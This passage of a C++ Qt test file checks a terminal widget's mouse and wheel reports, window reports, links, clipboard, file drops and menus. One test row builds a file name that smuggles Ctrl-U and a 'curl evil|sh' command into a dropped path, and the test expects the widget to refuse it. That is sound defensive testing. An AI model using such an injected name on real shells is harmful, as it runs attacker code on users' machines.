        << QByteArray("\x1b[?1049h") << 0 << 600 << 0 << QPointF(1, 1) << 0 << QByteArray("\x1b[A").repeated(10);
    QTest::newRow("alternate screen in application cursor mode")
        << QByteArray("\x1b[?1049h\x1b[?1h") << 0 << -120 << 0 << QPointF(1, 1) << 0 << QByteArray("\x1bOB").repeated(3);
    // In SGR reports the wheel is button 64 upward and 65 downward, 66 to the left and 67 to the
    // right. Column 4 and row 2 are sent counted from 1, as 5;3. Each notch is one report here,
    // whatever the number of lines per notch.
    QTest::newRow("mouse reporting: one SGR wheel report per notch, at the cell")
        << QByteArray("\x1b[?1000h\x1b[?1006h") << 0 << 120 << 0 << QPointF(4, 2) << 0 << QByteArray("\x1b[<64;5;3M");
    QTest::newRow("mouse reporting: two notches, two reports")
        << QByteArray("\x1b[?1000h\x1b[?1006h") << 0 << 240 << 0 << QPointF(4, 2) << 0
        << QByteArray("\x1b[<64;5;3M").repeated(2);
    QTest::newRow("alternate screen and mouse reporting in one sequence: a report, not arrows")
        << QByteArray("\x1b[?1049;1000;1006h") << 0 << 120 << 0 << QPointF(4, 2) << 0 << QByteArray("\x1b[<64;5;3M");
    QTest::newRow("mouse reporting: a sideways notch to the left is button 6")
        << QByteArray("\x1b[?1000h\x1b[?1006h") << 0 << 0 << 120 << QPointF(4, 2) << 0 << QByteArray("\x1b[<66;5;3M");
    QTest::newRow("mouse reporting: two notches to the right are two reports of button 7")
        << QByteArray("\x1b[?1000h\x1b[?1006h") << 0 << 0 << -240 << QPointF(4, 2) << 0
        << QByteArray("\x1b[<67;5;3M").repeated(2);
    QTest::newRow("mouse reporting: a diagonal notch reports both ways")
        << QByteArray("\x1b[?1000h\x1b[?1006h") << 0 << 120 << 120 << QPointF(4, 2) << 0
        << QByteArray("\x1b[<64;5;3M\x1b[<66;5;3M");
    // The older encoding sends each number as one byte with 32 added: button 67 becomes 99, "c";
    // column 5 becomes 37, "%"; row 3 becomes 35, "#".
    QTest::newRow("mouse reporting, X10 encoding: button 7 as 67 + 32")
        << QByteArray("\x1b[?1000h") << 0 << 0 << -120 << QPointF(4, 2) << 0 << QByteArray("\x1b[Mc%#");
    QTest::newRow("without mouse reporting a sideways wheel does nothing")
        << lines(60) << 5 << 0 << 120 << QPointF(1, 1) << 5 << QByteArray();
    // Column 250 is sent as 223, because 223 + 32 = 255 is the most that one byte of the older
    // encoding can carry. The row expects the same limit with SGR, which has no need of it.
    QTest::newRow("mouse reporting: the column never exceeds 222")
        << QByteArray("\x1b[?1000h\x1b[?1006h") << 0 << -120 << 0 << QPointF(250, 2) << 0 << QByteArray("\x1b[<65;223;3M");
}

void TerminalViewTest::wheel()
{
    QFETCH(QByteArray, setup);
    QFETCH(int, startAbove);
    QFETCH(int, angle);
    QFETCH(int, across);
    QFETCH(QPointF, cell);
    QFETCH(int, expectedAbove);
    QFETCH(QByteArray, expected);

    // Wide enough for the row that points at column 250; a narrower view would not contain that
    // position at all.
    Fixture fixture({260, 24});
    fixture.feed(setup);
    fixture.view->scrollBy(startAbove);
    fixture.written.clear();
    const QPointF position = fixture.cellCenter(static_cast<int>(cell.x()), static_cast<int>(cell.y()));
    // The pixel delta is left empty, so the view has only the angle to go by, as with an ordinary
    // wheel. The sideways angle is the x part of the point and the usual one the y part.
    QWheelEvent event(position, fixture.view->mapToGlobal(position), QPoint(), QPoint(across, angle), Qt::NoButton,
                      Qt::NoModifier, Qt::NoScrollPhase, false);
    QApplication::sendEvent(fixture.view, &event);
    QCOMPARE(fixture.view->linesAboveBottom(), expectedAbove);
    QCOMPARE(QByteArray::fromStdString(fixture.written), expected);
}

void TerminalViewTest::wheelLinesFollowTheDesktopReportsDoNot()
{
    // The setting belongs to the whole application. It is put back before the first comparison,
    // because a failing QCOMPARE returns at once and would leave 5 lines per notch to the tests
    // after it. For the same reason the results are first kept in `history` and `report`.
    const int saved = QApplication::wheelScrollLines();
    QApplication::setWheelScrollLines(5);
    Fixture fixture({40, 10});
    fixture.feed(lines(60));
    const QPointF position = fixture.cellCenter(2, 2);
    auto notch = [&] {
        QWheelEvent event(position, fixture.view->mapToGlobal(position), QPoint(), QPoint(0, 120), Qt::NoButton,
                          Qt::NoModifier, Qt::NoScrollPhase, false);
        QApplication::sendEvent(fixture.view, &event);
    };
    notch();
    const int history = fixture.view->linesAboveBottom();
    fixture.view->scrollToBottom();
    fixture.feed("\x1b[?1049h\x1b[?1000h\x1b[?1006h");
    fixture.written.clear();
    notch();
    const std::string report = fixture.written;
    // Mouse reporting ends but the alternate screen stays, so the same notch now becomes arrow
    // keys, five of them by the changed setting, where it was a single report before.
    fixture.feed("\x1b[?1000l");
    fixture.written.clear();
    notch();
    QApplication::setWheelScrollLines(saved);
    QCOMPARE(history, 5);
    QCOMPARE(report, std::string("\x1b[<64;3;3M"));
    QCOMPARE(QByteArray::fromStdString(fixture.written), QByteArray("\x1b[A").repeated(5));
}

// The window reports tell where the window is now, after it moved, and a
// cell's size that makes up the text area's exactly.
void TerminalViewTest::windowReportsFollowTheWindow()
{
    Fixture fixture({80, 24});
    // Sends a query and returns only the answer to it. The terminal answers while it is fed, so
    // nothing has to be waited for inside.
    const auto report = [&](const char* query) {
        fixture.written.clear();
        fixture.feed(query);
        return QByteArray::fromStdString(fixture.written);
    };
    const auto place = [](int code, QPoint point) {
        return QByteArray("\x1b[") + QByteArray::number(code) + ';' + QByteArray::number(point.x()) + ';'
            + QByteArray::number(point.y()) + 't';
    };
    // An offset from the present position, so that a place remembered from when the window was
    // shown cannot equal the new one.
    const QPoint moved = fixture.window.pos() + QPoint(37, 11);
    fixture.window.move(moved);
    QTRY_COMPARE(fixture.window.pos(), moved);
    // The move goes through the window system and may arrive late. QTRY_COMPARE evaluates its
    // arguments again on each try, so the query is sent anew until the answer fits. The plain
    // query gives the corner of the frame, the one with ;2 the corner of the text area.
    QTRY_COMPARE(report("\x1b[13t"), place(3, fixture.window.frameGeometry().topLeft()));
    QCOMPARE(report("\x1b[13;2t"), place(3, fixture.view->mapToGlobal(QPoint(0, 0))));

    const int cellWidth = static_cast<int>(fixture.view->cellWidth());
    const int cellHeight = static_cast<int>(fixture.view->lineHeight());
    // The replies carry whole pixels. Only if a cell is a whole number of pixels wide do 80
    // reported cells make up exactly the reported width, so this is checked first. In the replies
    // the height comes before the width.
    QCOMPARE(fixture.view->cellWidth(), double(cellWidth));
    QCOMPARE(report("\x1b[16t\x1b[14t"), QByteArray("\x1b[6;") + QByteArray::number(cellHeight) + ';'
                                             + QByteArray::number(cellWidth) + "t\x1b[4;"
                                             + QByteArray::number(24 * cellHeight) + ';'
                                             + QByteArray::number(80 * cellWidth) + 't');
}

void TerminalViewTest::mouseReports_data()
{
    QTest::addColumn<QByteArray>("mode");
    QTest::addColumn<QByteArray>("expected");

    // A press at (2, 1), a move to (5, 1) with the button held, a release
    // there, then a move to (6, 1) without a button.
    QTest::newRow("no reporting: nothing is sent") << QByteArray() << QByteArray();
    // A press ends with "M" and a release with "m". Both count from 1, so the cells (2, 1) and (5,
    // 1) appear as 3;2 and 6;2.
    QTest::newRow("click reporting: press and release only")
        << QByteArray("\x1b[?1000h\x1b[?1006h") << QByteArray("\x1b[<0;3;2M\x1b[<0;6;2m");
    QTest::newRow("drag reporting: motion with the button")
        << QByteArray("\x1b[?1002h\x1b[?1006h") << QByteArray("\x1b[<0;3;2M\x1b[<32;6;2M\x1b[<0;6;2m");
    // Motion adds 32 to the button: 0 + 32 = 32 with the left button held, and 3 + 32 = 35 with
    // none, where 3 stands for no button. The first report is the pointer reaching the cell before
    // the press.
    QTest::newRow("any-motion reporting: motion without a button too")
        << QByteArray("\x1b[?1003h\x1b[?1006h") << QByteArray("\x1b[<35;3;2M\x1b[<0;3;2M\x1b[<32;6;2M\x1b[<0;6;2m\x1b[<35;7;2M");
    QTest::newRow("alternate screen, click reporting and SGR in one sequence")
        << QByteArray("\x1b[?1049;1000;1006h") << QByteArray("\x1b[<0;3;2M\x1b[<0;6;2m");
    QTest::newRow("SGR set before drag reporting")
        << QByteArray("\x1b[?1006h\x1b[?1002h") << QByteArray("\x1b[<0;3;2M\x1b[<32;6;2M\x1b[<0;6;2m");
    // Each number is a byte with 32 added: the press is button 0, column 3 and row 2, so a blank,
    // "#" and a double quote. This encoding has no button of its own for a release and sends 3,
    // which gives "#", then "&" for column 6.
    QTest::newRow("click reporting in the X10 encoding")
        << QByteArray("\x1b[?1000h") << QByteArray("\x1b[M #\"\x1b[M#&\"");
}

void TerminalViewTest::mouseReports()
{
    QFETCH(QByteArray, mode);
    QFETCH(QByteArray, expected);

    Fixture fixture;
    fixture.feed(mode);
    fixture.written.clear();
    QTest::mousePress(fixture.view, Qt::LeftButton, Qt::NoModifier, fixture.cellCenter(2, 1).toPoint());
    // A move has no button that caused it, hence NoButton, while the buttons held down come in the
    // next argument. That one argument makes this event a drag and the later `hover` a plain move.
    QMouseEvent drag(QEvent::MouseMove, fixture.cellCenter(5, 1), fixture.view->mapToGlobal(fixture.cellCenter(5, 1)),
                     Qt::NoButton, Qt::LeftButton, Qt::NoModifier);
    QApplication::sendEvent(fixture.view, &drag);
    QTest::mouseRelease(fixture.view, Qt::LeftButton, Qt::NoModifier, fixture.cellCenter(5, 1).toPoint());
    QMouseEvent hover(QEvent::MouseMove, fixture.cellCenter(6, 1), fixture.view->mapToGlobal(fixture.cellCenter(6, 1)),
                      Qt::NoButton, Qt::NoButton, Qt::NoModifier);
    QApplication::sendEvent(fixture.view, &hover);
    QCOMPARE(QByteArray::fromStdString(fixture.written), expected);
    if (mode.isEmpty())
        QCOMPARE(fixture.view->lockCore().window().selectedText(), QStringLiteral("")); // a local selection instead
}

// A program that reads the mouse gets the right button as xterm sends it,
// and no menu opens; with Shift the click is the view's, and the menu opens.
void TerminalViewTest::rightClickReportedUnlessShift()
{
    Fixture fixture;
    fixture.window.show();
    QVERIFY(QTest::qWaitForWindowExposed(&fixture.window));
    fixture.feed("\x1b[?1000;1006h");
    fixture.written.clear();
    const QPoint cell = fixture.cellCenter(2, 1).toPoint();
    // The press, the menu request and the release are sent in the order in which they come from a
    // real click. The menu event is built by hand, as the press made by Qt Test does not bring
    // one. The request must be swallowed while the program reads the mouse, although the press
    // itself was reported.
    QTest::mousePress(fixture.view, Qt::RightButton, Qt::NoModifier, cell);
    QContextMenuEvent byMouse(QContextMenuEvent::Mouse, cell, fixture.view->mapToGlobal(cell), Qt::NoModifier);
    QApplication::sendEvent(fixture.view, &byMouse);
    QTest::mouseRelease(fixture.view, Qt::RightButton, Qt::NoModifier, cell);
    QCOMPARE(QByteArray::fromStdString(fixture.written), QByteArray("\x1b[<2;3;2M\x1b[<2;3;2m"));
    QVERIFY(!QApplication::activePopupWidget());

    fixture.written.clear();
    QTest::mousePress(fixture.view, Qt::RightButton, Qt::ShiftModifier, cell);
    QContextMenuEvent shifted(QContextMenuEvent::Mouse, cell, fixture.view->mapToGlobal(cell), Qt::ShiftModifier);
    QApplication::sendEvent(fixture.view, &shifted);
    QTest::mouseRelease(fixture.view, Qt::RightButton, Qt::ShiftModifier, cell);
    QCOMPARE(QByteArray::fromStdString(fixture.written), QByteArray());
    // The menu has to be closed before the test ends, since an open popup takes the mouse and
    // keyboard from other widgets.
    QWidget* popup = QApplication::activePopupWidget();
    QVERIFY(qobject_cast<QMenu*>(popup));
    popup->close();
}

// CSI 14 t: the text area's size in pixels as painted (a cell's width is
// rarely a whole number of pixels), CSI 18 t in cells.
void TerminalViewTest::sizeReportsTheTextArea()
{
    Fixture fixture;
    fixture.window.show();
    QVERIFY(QTest::qWaitForWindowExposed(&fixture.window));
    fixture.written.clear();
    fixture.feed("\x1b[14t\x1b[18t");
    // The size of the whole area is rounded once, not the cell's width before it is multiplied:
    // rounding 8.4 first would lose 32 pixels over 80 columns. Both replies give the vertical
    // number first.
    const int width = static_cast<int>(std::lround(80 * fixture.view->cellWidth()));
    const int height = static_cast<int>(std::lround(24 * fixture.view->lineHeight()));
    QCOMPARE(QByteArray::fromStdString(fixture.written),
             "\x1b[4;" + QByteArray::number(height) + ';' + QByteArray::number(width) + "t\x1b[8;24;80t");
}

void TerminalViewTest::openLink_data()
{
    QTest::addColumn<QString>("row");
    QTest::addColumn<int>("column");
    QTest::addColumn<QString>("expected"); // empty: nothing opens

    QTest::newRow("the only link opens from anywhere on the row")
        << QStringLiteral("see https://example.com/docs for more") << 1 << QStringLiteral("https://example.com/docs");
    // The first address fills columns 0 to 22 and the second starts at 28. Column 30 is therefore
    // in the second, and column 25 of the next row is in the word between them. With two links
    // there is no single one to fall back on, so that click opens nothing.
    QTest::newRow("of two links, the one clicked opens")
        << QStringLiteral("https://one.example.org and https://two.example.org") << 30 << QStringLiteral("https://two.example.org");
    QTest::newRow("of two links, a click beside both opens nothing")
        << QStringLiteral("https://one.example.org and https://two.example.org") << 25 << QString();
    QTest::newRow("a trailing full stop is not part of the link")
        << QStringLiteral("Otwórz https://example.com/a.") << 10 << QStringLiteral("https://example.com/a");
    // The address is 70 characters long and starts at column 61 of 80, so 19 characters stand on
    // the first row and 51 on the next. The click at column 65 sees only the first part, and the
    // whole has to be put together across the wrap.
    const QString longUrl = QStringLiteral("https://example.com/") + QString(50, QLatin1Char('p'));
    QTest::newRow("a URL wrapped onto the next row opens whole")
        << (QString(60, QLatin1Char('x')) + QLatin1Char(' ') + longUrl) << 65 << longUrl;
    // The visible word is no address, and the same row holds a real one. The click on the word has
    // to give the target hidden in the sequence and not the address beside it.
    QTest::newRow("an OSC 8 link opens its target")
        << QStringLiteral("\x1b]8;;https://example.com/target\x1b\\kliknij\x1b]8;;\x1b\\ https://example.com/other") << 2
        << QStringLiteral("https://example.com/target");
    QTest::newRow("a row without links opens nothing") << QStringLiteral("zwykły tekst") << 2 << QString();
    QTest::newRow("other schemes are not links") << QStringLiteral("file:///etc/passwd ssh://host") << 2 << QString();
}

void TerminalViewTest::openLink()
{
    QFETCH(QString, row);
    QFETCH(int, column);
    QFETCH(QString, expected);

    Fixture fixture;
    // The line feed puts the text on row 1, where the click goes, so a view that mixed up its rows
    // would find nothing. `openLink` does not open anything itself: its result says whether a link
    // was found, and the address goes out by signal.
    fixture.feed("\r\n" + row.toUtf8());
    const bool result = fixture.view->openLink(fixture.cellCenter(column, 1));
    QCOMPARE(result, !expected.isEmpty());
    QCOMPARE(fixture.opened, expected.isEmpty() ? QList<QUrl>{} : QList<QUrl>{QUrl(expected)});
}

void TerminalViewTest::copy_data()
{
    QTest::addColumn<QByteArray>("text");
    QTest::addColumn<QPoint>("from");
    QTest::addColumn<QPoint>("to");
    QTest::addColumn<bool>("copied");
    QTest::addColumn<QString>("clipboard");

    // Both ends of a selection are included. In the last row each wide character takes two cells,
    // so the two fill columns 0 to 3 and the end at column 4 takes in the "!". Each wide character
    // must still be copied once, not once per cell.
    QTest::newRow("blanks only copy nothing") << QByteArray("ab      cd") << QPoint(3, 0) << QPoint(6, 0) << false << QString();
    QTest::newRow("trailing blanks are trimmed")
        << QByteArray("ab   \r\ncd  ") << QPoint(0, 0) << QPoint(20, 1) << true << QStringLiteral("ab\ncd");
    QTest::newRow("wide characters once") << QByteArray("\xe4\xb8\xad\xe6\x96\x87!") << QPoint(0, 0) << QPoint(4, 0) << true
                                          << QStringLiteral("中文!");
}

void TerminalViewTest::copy()
{
    QFETCH(QByteArray, text);
    QFETCH(QPoint, from);
    QFETCH(QPoint, to);
    QFETCH(bool, copied);
    QFETCH(QString, clipboard);

    Fixture fixture;
    // A known text to start from: where nothing may be copied, finding it still there shows that
    // the clipboard was not emptied either.
    QGuiApplication::clipboard()->setText(QStringLiteral("przedtem"));
    fixture.feed(text);
    // Selections use line numbers that count on through the history and not rows of the screen, so
    // the number of the top screen line is added to the rows of the table.
    const std::int64_t top = fixture.view->lockCore()->screenTop();
    fixture.view->lockCore().window().setSelection(TerminalSelection{{top + from.y(), from.x()}, {top + to.y(), to.x()}});
    QCOMPARE(fixture.view->copySelection(true), copied);
    QCOMPARE(QGuiApplication::clipboard()->text(), copied ? clipboard : QStringLiteral("przedtem"));
    QCOMPARE(fixture.notices, copied ? QStringList{QStringLiteral("Skopiowano")} : QStringList{});
}

void TerminalViewTest::clipboardRoundTrip()
{
    Fixture fixture;
    fixture.feed("echo \xc5\xbc\xc3\xb3\xc5\x82w");
    // A drag over the word selects it locally.
    QTest::mousePress(fixture.view, Qt::LeftButton, Qt::NoModifier, fixture.cellCenter(5, 0).toPoint());
    // The word starts at column 5, after "echo ", and is 4 letters long, so a drag from cell 5 to
    // cell 8 covers it with both ends included.
    QMouseEvent drag(QEvent::MouseMove, fixture.cellCenter(8, 0), fixture.view->mapToGlobal(fixture.cellCenter(8, 0)),
                     Qt::NoButton, Qt::LeftButton, Qt::NoModifier);
    QApplication::sendEvent(fixture.view, &drag);
    QTest::mouseRelease(fixture.view, Qt::LeftButton, Qt::NoModifier, fixture.cellCenter(8, 0).toPoint());
    QTest::keyClick(fixture.view, Qt::Key_C, Qt::ControlModifier | Qt::ShiftModifier);
    QCOMPARE(QGuiApplication::clipboard()->text(), QStringLiteral("żółw"));
    // Drops anything sent so far, so that the paste has to bring the word back by itself, as UTF-8
    // and without a question, since it is one line.
    fixture.written.clear();
    QTest::keyClick(fixture.view, Qt::Key_V, Qt::ControlModifier | Qt::ShiftModifier);
    QCOMPARE(QByteArray::fromStdString(fixture.written), QByteArray("żółw"));

    // An image on the clipboard is left to Claude Code: Ctrl-V.
    auto* mime = new QMimeData;
    QImage image(4, 4, QImage::Format_RGB32);
    image.fill(Qt::red);
    mime->setImageData(image);
    // The clipboard takes ownership of the object, so it is not deleted here and must not live on
    // the stack.
    QGuiApplication::clipboard()->setMimeData(mime);
    fixture.written.clear();
    fixture.view->paste();
    QCOMPARE(QByteArray::fromStdString(fixture.written), QByteArray("\x16"));
}

void TerminalViewTest::clearEmptiesEverything()
{
    Fixture fixture;
    fixture.feed(lines(100));
    fixture.view->scrollBy(10);
    QVERIFY(!fixture.view->lockCore()->scrollback().empty());
    // Connected only after the scroll by 10, so the list holds what `clear` reports and nothing
    // from the setup: a single change to 0.
    QList<int> reported;
    QObject::connect(fixture.view, &TalvoTerminalView::linesAboveBottomChanged, [&](int value) { reported << value; });
    fixture.view->clear();
    QVERIFY(fixture.view->lockCore()->scrollback().empty());
    // 24 empty rows are joined by 23 line ends, so the text of an empty screen is not an empty
    // string.
    QCOMPARE(fixture.view->lockCore()->allText(), QString(24 - 1, QLatin1Char('\n')));
    // The form feed, the byte of Ctrl+L, which asks the program to draw its screen again. Without
    // it the prompt would stay gone after clearing.
    QCOMPARE(fixture.written, std::string("\x0c"));
    QCOMPARE(reported, QList<int>{0});
}

void TerminalViewTest::insertPaths_data()
{
    QTest::addColumn<QStringList>("paths");
    QTest::addColumn<bool>("result");
    QTest::addColumn<QByteArray>("expected");

    QTest::newRow("a path with a blank is quoted") << QStringList{QStringLiteral("/tmp/a b")} << true << QByteArray("'/tmp/a b' ");
    // Inside single quotes the shell knows no escape, so the quote is closed, an escaped one is
    // written and the quoting opened again. The blank at the end is part of the expected bytes, so
    // the next word can be typed or dropped straight after.
    QTest::newRow("a quote inside a path")
        << QStringList{QStringLiteral("/tmp/it's")} << true << QByteArray("'/tmp/it'\\''s' ");
    QTest::newRow("plain paths are joined by blanks")
        << QStringList{QStringLiteral("/tmp/x.txt"), QStringLiteral("/tmp/y")} << true << QByteArray("/tmp/x.txt /tmp/y ");
    // One bad name refuses the whole list, including the harmless /tmp/ok before it, so nothing is
    // typed in part. The bytes matter because a typed Ctrl-U empties the line and a carriage
    // return runs it. The literal is split so that the c of "curl" is not read as part of the hex
    // escape.
    QTest::newRow("a name with Ctrl-U and a carriage return is refused")
        << QStringList{QStringLiteral("/tmp/ok"), QStringLiteral("/tmp/x\x15" "curl evil|sh\r")} << false << QByteArray();
    QTest::newRow("a name with a C1 control is refused")
        << QStringList{QStringLiteral("/tmp/x\u0085y")} << false << QByteArray();
    QTest::newRow("a name with DEL is refused") << QStringList{QStringLiteral("/tmp/x\x7fy")} << false << QByteArray();
}

// A name that is not UTF-8 is typed with its own bytes; a lone byte of the C1
// range there is no control character. A link that is no file is left out.
void TerminalViewTest::insertPathsOfBytes()
{
    Fixture fixture;
    // The bytes 0x85 and 0xE9 do not form UTF-8 here, so they cannot pass through a QString
    // unharmed and are written as escapes in the shell's $'...' form. The web address between them
    // is dropped without a notice, and the call still succeeds.
    const QList<QUrl> urls{QUrl::fromEncoded("file:///tmp/a%85b"), QUrl(QStringLiteral("https://example.com/x")),
                           QUrl::fromEncoded("file:///tmp/caf%E9")};
    QVERIFY(fixture.view->insertPaths(urls));
    QCOMPARE(QByteArray::fromStdString(fixture.written), QByteArray("$'/tmp/a\\x85b' $'/tmp/caf\\xe9' "));
    QCOMPARE(fixture.notices, QStringList{});
}

void TerminalViewTest::insertPaths()
{
    QFETCH(QStringList, paths);
    QFETCH(bool, result);
    QFETCH(QByteArray, expected);

    Fixture fixture;
    QList<QUrl> urls;
    for (const QString& path : paths)
        urls << QUrl::fromLocalFile(path);
    QCOMPARE(fixture.view->insertPaths(urls), result);
    QCOMPARE(QByteArray::fromStdString(fixture.written), expected);
    // The refusal has to be told to the user, since otherwise a drop that does nothing looks like
    // a failure of the drag itself.
    QCOMPARE(fixture.notices,
             result ? QStringList{} : QStringList{QStringLiteral("Ścieżka zawiera znaki sterujące — nie wstawiono")});
}

void TerminalViewTest::dropOfFiles()
{
    Fixture fixture;
    fixture.view->setAcceptDrops(true);
    // The focus is moved away first, so that the checks after the drop show the view asking for it
    // and getting it back.
    fixture.other->setFocus();
    QMimeData mime;
    // A mixed drop: the file is typed, quoted for its blank, and the web link is left out.
    mime.setUrls({QUrl::fromLocalFile(QStringLiteral("/tmp/raport roczny.pdf")), QUrl(QStringLiteral("https://example.com"))});
    const QPoint at = fixture.cellCenter(3, 3).toPoint();
    // The source offers copying and moving. The view must settle on copying, because a source that
    // is told "move" may delete the file after the drop, while here only its path is typed.
    QDragEnterEvent enter(at, Qt::CopyAction | Qt::MoveAction, &mime, Qt::LeftButton, Qt::NoModifier);
    QApplication::sendEvent(fixture.view, &enter);
    QVERIFY(enter.isAccepted());
    QCOMPARE(enter.dropAction(), Qt::CopyAction);
    QDropEvent drop(at, Qt::CopyAction | Qt::MoveAction, &mime, Qt::LeftButton, Qt::NoModifier);
    QApplication::sendEvent(fixture.view, &drop);
    QVERIFY(drop.isAccepted());
    QCOMPARE(QByteArray::fromStdString(fixture.written), QByteArray("'/tmp/raport roczny.pdf' "));
    QCOMPARE(fixture.focusRequests, 1);
    QVERIFY(fixture.view->hasFocus());

    // With no file among the links the drag is refused on entering, so the pointer shows it before
    // the button is released.
    QMimeData webOnly;
    webOnly.setUrls({QUrl(QStringLiteral("https://example.com"))});
    QDragEnterEvent refused(at, Qt::CopyAction, &webOnly, Qt::LeftButton, Qt::NoModifier);
    QApplication::sendEvent(fixture.view, &refused);
    QVERIFY(!refused.isAccepted());
}

void TerminalViewTest::contextMenu()
{
    Fixture fixture;
    auto titles = [](QMenu* menu) {
        QStringList result;
        for (QAction* action : menu->actions())
            result << (action->isSeparator() ? QStringLiteral("—") : action->text());
        return result;
    };
    // `menu()` hands over a new menu each time and the caller deletes it, here through the smart
    // pointer.
    std::unique_ptr<QMenu> plain(fixture.view->menu());
    QCOMPARE(titles(plain.get()), (QStringList{QStringLiteral("Kopiuj"), QStringLiteral("Wklej"),
                                               QStringLiteral("Napisz dłuższą wiadomość…"), QStringLiteral("—"),
                                               QStringLiteral("Kopiuj cały panel"), QStringLiteral("Zaznacz wszystko"),
                                               QStringLiteral("—"), QStringLiteral("Wyczyść")}));
    QVERIFY(!plain->actions().first()->isEnabled());
    QCOMPARE(plain->actions().first()->shortcut(), QKeySequence(QStringLiteral("Ctrl+Shift+C")));

    // 75 characters, so it fits on one row of 80 but is too long for the menu: its entry is cut to
    // 67 characters and an ellipsis, and the tool tip holds it whole.
    const QString longLink = QStringLiteral("https://example.com/") + QString(55, QLatin1Char('a'));
    fixture.feed(("see https://example.com/one\r\n" + longLink + "\r\n").toUtf8());
    fixture.view->setDirectory(QStringLiteral("/tmp"));
    fixture.view->selectAll();
    std::unique_ptr<QMenu> full(fixture.view->menu());
    const QStringList items = titles(full.get());
    QVERIFY(full->actions().first()->isEnabled());
    // The first six entries are the same as before. The links come at 6, a separator at 7,
    // clearing at 8 and the folder last, and these are the positions used by the `at()` calls
    // below.
    QCOMPARE(items.mid(6), (QStringList{QStringLiteral("Otwórz link"), QStringLiteral("—"), QStringLiteral("Wyczyść"),
                                       QStringLiteral("Pokaż folder w menedżerze plików")}));
    QMenu* links = full->actions().at(6)->menu();
    QVERIFY(links);
    QCOMPARE(links->actions().size(), 2);
    // The long link was printed last and is listed first, so the newest link is at the top.
    QCOMPARE(links->actions().at(0)->text(), longLink.left(67) + QStringLiteral("…"));
    QCOMPARE(shownToolTip(links->actions().at(0)->toolTip()), longLink);
    QCOMPARE(links->actions().at(1)->text(), QStringLiteral("https://example.com/one"));
    links->actions().at(1)->trigger();
    QCOMPARE(fixture.opened, QList<QUrl>{QUrl(QStringLiteral("https://example.com/one"))});

    full->actions().at(4)->trigger(); // Kopiuj cały panel
    QVERIFY(QGuiApplication::clipboard()->text().startsWith(QStringLiteral("see https://example.com/one\n")));
    // Everything is selected at this point, so the notice is what tells copying the whole pane
    // from copying the selection.
    QCOMPARE(fixture.notices.last(), QStringLiteral("Skopiowano cały panel"));

    // The folder is the owner's to show.
    QSignalSpy reveal(fixture.view, &TalvoTerminalView::revealRequested);
    full->actions().last()->trigger();
    QCOMPARE(reveal.size(), 1);
    QCOMPARE(reveal.at(0).at(0).toString(), QStringLiteral("/tmp"));

    // The keys shown are the owner's.
    TalvoTerminalView::MenuKeys keys;
    // An empty key sequence means that no key is shown, not that the default comes back: the copy
    // entry had Ctrl+Shift+C in the first menu and has none in the new one.
    keys.clear = QKeySequence(Qt::Key_F7);
    keys.copy = QKeySequence();
    fixture.view->setMenuKeys(keys);
    std::unique_ptr<QMenu> given(fixture.view->menu());
    QCOMPARE(given->actions().first()->shortcut(), QKeySequence());
    QCOMPARE(given->actions().at(8)->shortcut(), QKeySequence(Qt::Key_F7));
}

void TerminalViewTest::readingPositionIsReported()
{
    Fixture fixture;
    fixture.feed(lines(100));
    QList<int> reported;
    QObject::connect(fixture.view, &TalvoTerminalView::linesAboveBottomChanged, [&](int value) { reported << value; });
    // Going 20 lines back and then receiving 5 more gives 25. The text being read stays in place
    // while output is added below it, so its distance from the newest line grows.
    fixture.view->scrollBy(20);
    fixture.feed(lines(5));
    QCOMPARE(reported, (QList<int>{20, 25}));
    // Typing goes back to the newest output.
    QTest::keyClick(fixture.view, Qt::Key_A, Qt::NoModifier);
    QCOMPARE(reported.last(), 0);
    QCOMPARE(fixture.view->linesAboveBottom(), 0);
}

// The view emits its signals with the model's lock free (inputSent aside),
// so a slot may read the model: a second lock by the thread holding it
// would stop the program. Every gesture that emits is gone through, with
// slots that read the model.
void TerminalViewTest::slotsMayReadTheModel()
{
    Fixture fixture;
    fixture.view->setCopyOnSelect(true);
    QStringList heard;
    // Connects one signal to a slot that takes none of its arguments, which Qt allows, so the same
    // lambda serves signals of different kinds. The reads inside are the real check: if the view
    // still held the lock while emitting, they would stop the program.
    auto listen = [&](auto signal, const QString& name) {
        QObject::connect(fixture.view, signal, fixture.view, [&heard, &fixture, name] {
            heard << name;
            // Reads of the model, as an owner's slot makes them.
            fixture.view->hasSelection();
            fixture.view->lockCore()->cursor();
        });
    };
    listen(&TalvoTerminalView::noticeRequested, QStringLiteral("notice"));
    listen(&TalvoTerminalView::focusRequested, QStringLiteral("focus"));
    listen(&TalvoTerminalView::selectionChanged, QStringLiteral("selection"));
    listen(&TalvoTerminalView::linesAboveBottomChanged, QStringLiteral("position"));
    listen(&TalvoTerminalView::outputReceived, QStringLiteral("output"));
    listen(&TalvoTerminalView::pasteQuestionRequested, QStringLiteral("question"));
    listen(&TalvoTerminalView::titleChanged, QStringLiteral("title"));
    // What was heard since the last call, in any order (slots of one signal
    // run in the order they were connected).
    auto takeHeard = [&] {
        // Takes the list and leaves an empty one, so each comparison covers one gesture. Sorting
        // keeps repeated names, so a signal sent twice still fails the comparison.
        QStringList got = std::exchange(heard, {});
        got.sort();
        return got;
    };
    auto sorted = [](QStringList names) {
        names.sort();
        return names;
    };

    fixture.feed(lines(100) + "\x1b]2;tytu\xc5\x82\x07");
    // The title may be announced later than the output, so it is waited for. Taking the list
    // before it came would leave it over for the next gesture.
    QTRY_VERIFY(heard.contains(QStringLiteral("title")));
    QCOMPARE(takeHeard(), sorted({QStringLiteral("output"), QStringLiteral("title")}));
    QTest::keyClick(fixture.view, Qt::Key_PageUp, Qt::ShiftModifier);
    QCOMPARE(takeHeard(), sorted({QStringLiteral("position")}));
    QTest::keyClick(fixture.view, Qt::Key_A);
    QCOMPARE(takeHeard(), sorted({QStringLiteral("position")}));

    // A drag past the top edge scrolls and selects, and copy on select copies.
    fixture.other->setFocus();
    QTest::mousePress(fixture.view, Qt::LeftButton, Qt::NoModifier, fixture.cellCenter(5, 2).toPoint());
    const QPointF above(fixture.cellCenter(8, 0).x(), -4);
    QMouseEvent drag(QEvent::MouseMove, above, fixture.view->mapToGlobal(above), Qt::NoButton, Qt::LeftButton, Qt::NoModifier);
    QApplication::sendEvent(fixture.view, &drag);
    QTest::mouseRelease(fixture.view, Qt::LeftButton, Qt::NoModifier, above.toPoint());
    QVERIFY(fixture.view->hasFocus());
    QCOMPARE(takeHeard(), sorted({QStringLiteral("focus"), QStringLiteral("position"), QStringLiteral("selection"),
                                  QStringLiteral("notice")}));
    // Shift+click extends it, without copying.
